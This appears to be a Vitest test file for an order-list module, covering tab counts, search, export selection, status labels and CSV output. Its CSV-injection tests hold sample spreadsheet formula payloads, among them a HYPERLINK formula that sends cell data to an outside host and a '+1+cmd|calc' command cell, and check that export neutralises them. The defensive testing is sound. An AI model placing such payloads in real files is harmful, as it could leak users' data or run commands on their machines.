/*
 * Checks the order lists from tab to exported file: counts, queries, the choice of rows, the CSV
 * text, the status words and the file name. tabQuery only describes a query, so the tests run it
 * through the demo back end's selectOrders and compare the ids that come back. ordersCsv is
 * checked as text, and the byte order mark that csvBlob puts in front is checked on the bytes.
 */
import { describe, expect, it } from 'vitest'
import { order } from '../fixtures'
import { csvBlob } from './download'
import { selectOrders } from '@/core/store/backend/demo'
import { figuresOf } from '@/core/store/backend/queues'
import { exportName, exportRows, ordersCsv, pcStatus, tabItems, tabQuery } from './lists'

const ids = (list: readonly { id: string }[]) => list.map((o) => o.id)

describe('tabs and search', () => {
  const platformRejected = order({ status: 2 })
  const feePaid = order({ status: 9 })
  const internal = order({ status: -1 })
  const settled = order({ status: 11 })
  const funderRejected = order({ status: 5 })
  const all = [platformRejected, feePaid, internal, settled, funderRejected]
  // The demo world answers a tab's query as the back end would: the same statuses, the same search.
  const shown = (tab: Parameters<typeof tabQuery>[0], search: string, exact: boolean) =>
    ids(selectOrders(all, tabQuery(tab, search, exact)))

  it('counts each tab from the figures over all orders', () => {
    // The three status tabs add up their codes from the figures, 2 + 1 + 2, while "all" takes the
    // overall total and so needs no list of statuses.
    expect(tabItems(figuresOf(all)).map((t) => [t.key, t.count])).toEqual([
      ['all', 5],
      ['active', 2],
      ['closed', 1],
      ['fail', 2],
    ])
  })

  it.each([
    { tab: 'active' as const, want: [feePaid, internal] },
    { tab: 'fail' as const, want: [platformRejected, funderRejected] },
    { tab: 'closed' as const, want: [settled] },
  ])('tab $tab', ({ tab, want }) => {
    expect(shown(tab, '', true)).toEqual(ids(want))
  })

  it('matches flow numbers ignoring case on the phone list only', () => {
    const o = order({ flowId: 'ZT20250101777', buyer: 'Acme 贸易' })
    const one = (search: string, exact: boolean) => ids(selectOrders([o], tabQuery('all', search, exact)))
    // tabQuery trims the outer spaces before the search runs; the third argument, exact, decides
    // whether case counts.
    expect(one(' zt2025 ', false)).toEqual([o.id])
    expect(one('zt2025', true)).toEqual([])
    expect(one('acme', false)).toEqual([o.id])
    // The cast forces an order without a buyer, which the search must pass over without throwing.
    expect(ids(selectOrders([order({ buyer: undefined as unknown as string })], tabQuery('all', 'x', false)))).toEqual(
      [],
    )
  })
})

describe('export selection', () => {
  it('exports the picked orders in stored order even when the tab hides them', () => {
    const [a, b, c] = [order({ status: 11 }), order({ status: 7 }), order({ status: 11 })]
    // The ids are picked in reverse and the view holds only b, so the result proves that stored
    // order wins and that the view counts only when nothing is picked.
    expect(ids(exportRows([a, b, c], [c.id, a.id], [b]))).toEqual([a.id, c.id])
    expect(ids(exportRows([a, b, c], [], [b]))).toEqual([b.id])
  })
})

describe('CSV export', () => {
  it('quotes every field, doubles quotes inside and uses the desktop status words', () => {
    const o = order({
      flowId: 'ZT1',
      buyer: '华"东"贸易,有限',
      amount: 1_250_000,
      rate: 0.085,
      period: 12,
      status: 1,
      createdAt: '',
    })
    // Splitting at line breaks works here because no cell contains one. The comma in the buyer
    // stays inside its quoted field.
    const [head, line] = ordersCsv([o]).split('\n')
    expect(head).toBe('"融单号","买方","申请金额","年化","期限","状态","创建时间"')
    expect(line).toBe('"ZT1","华""东""贸易,有限","1250000","8.50%","12","平台通过","—"')
  })

  it('writes an empty buyer and a single head line for no rows', () => {
    const o = order({ buyer: null as unknown as string })
    expect(ordersCsv([o]).split('\n')[1]).toContain(`"${o.flowId}","",`)
    // Lines are joined without a trailing break, so a lone head line contains none.
    expect(ordersCsv([])).not.toContain('\n')
  })

  // An apostrophe goes in front only when the very first character is one of the listed signs, a
  // tab or a carriage return, so a later sign or a leading space leaves the text as it is. The
  // formula row also shows its inner quotes doubled after the apostrophe is added.
  it.each([
    {
      name: 'formula',
      buyer: '=HYPERLINK("http://x.example/?"&A1,"点我")',
      cell: `"'=HYPERLINK(""http://x.example/?""&A1,""点我"")"`,
    },
    { name: 'plus', buyer: '+1+cmd|calc', cell: `"'+1+cmd|calc"` },
    { name: 'minus', buyer: '-2+3', cell: `"'-2+3"` },
    { name: 'at sign', buyer: '@SUM(1)', cell: `"'@SUM(1)"` },
    { name: 'tab', buyer: '\t=1', cell: `"'\t=1"` },
    { name: 'carriage return', buyer: '\r=1', cell: `"'\r=1"` },
    { name: 'sign later in the text', buyer: '华东=贸易 -1', cell: '"华东=贸易 -1"' },
    { name: 'leading space', buyer: ' =1', cell: '" =1"' },
  ])('neutralises a buyer a spreadsheet would run: $name', ({ buyer, cell }) => {
    // The rest is joined again after the head line is dropped, so a cell holding a line break
    // would still be compared whole.
    const line = ordersCsv([order({ flowId: 'ZT1', buyer })])
      .split('\n')
      .slice(1)
      .join('\n')
    expect(line.startsWith(`"ZT1",${cell},`)).toBe(true)
  })

  it('neutralises text in every column but keeps plain numbers, negative ones included', () => {
    // The exemption goes by type and not by look: the number -500 stays bare, while the text
    // "-1+1" in the same column gets the apostrophe. The casts put text where the types expect
    // numbers.
    const o = order({ flowId: '=1+1', buyer: 'b', amount: -500, period: '@3' as unknown as number, rate: 0.05 })
    const cells = ordersCsv([o]).split('\n')[1].split(',')
    expect(cells.slice(0, 5)).toEqual([`"'=1+1"`, '"b"', '"-500"', '"5.00%"', `"'@3"`])
    const textAmount = order({ amount: '-1+1' as unknown as number })
    expect(ordersCsv([textAmount]).split('\n')[1].split(',')[2]).toBe(`"'-1+1"`)
  })

  it('starts the file with the UTF-8 byte order mark', async () => {
    const bytes = new Uint8Array(await csvBlob(ordersCsv([order()])).arrayBuffer())
    // The first three bytes are U+FEFF in UTF-8, and 0x22 is the quote that opens the first
    // heading.
    expect([...bytes.slice(0, 4)]).toEqual([0xef, 0xbb, 0xbf, 0x22])
  })

  // Code 99 stands for a status the vocabulary does not know, which must still give a label and a
  // tone.
  it.each([
    { code: 1, label: '平台通过', tone: 'brand' },
    { code: 7, label: '待还款', tone: 'brand' },
    { code: 10, label: '待结清', tone: 'brand' },
    { code: 99, label: '未知', tone: 'neutral' },
  ])('status $code reads $label', ({ code, label, tone }) => {
    expect(pcStatus(code)).toEqual({ label, tone })
  })

  it('names the file by the UTC day', () => {
    // At 23:30 UTC the local date is already 1 July in zones such as UTC+8, so a name built from
    // local time would fail there.
    expect(exportName(new Date('2025-06-30T23:30:00.000Z'))).toBe('融单-2025-06-30.csv')
  })
})
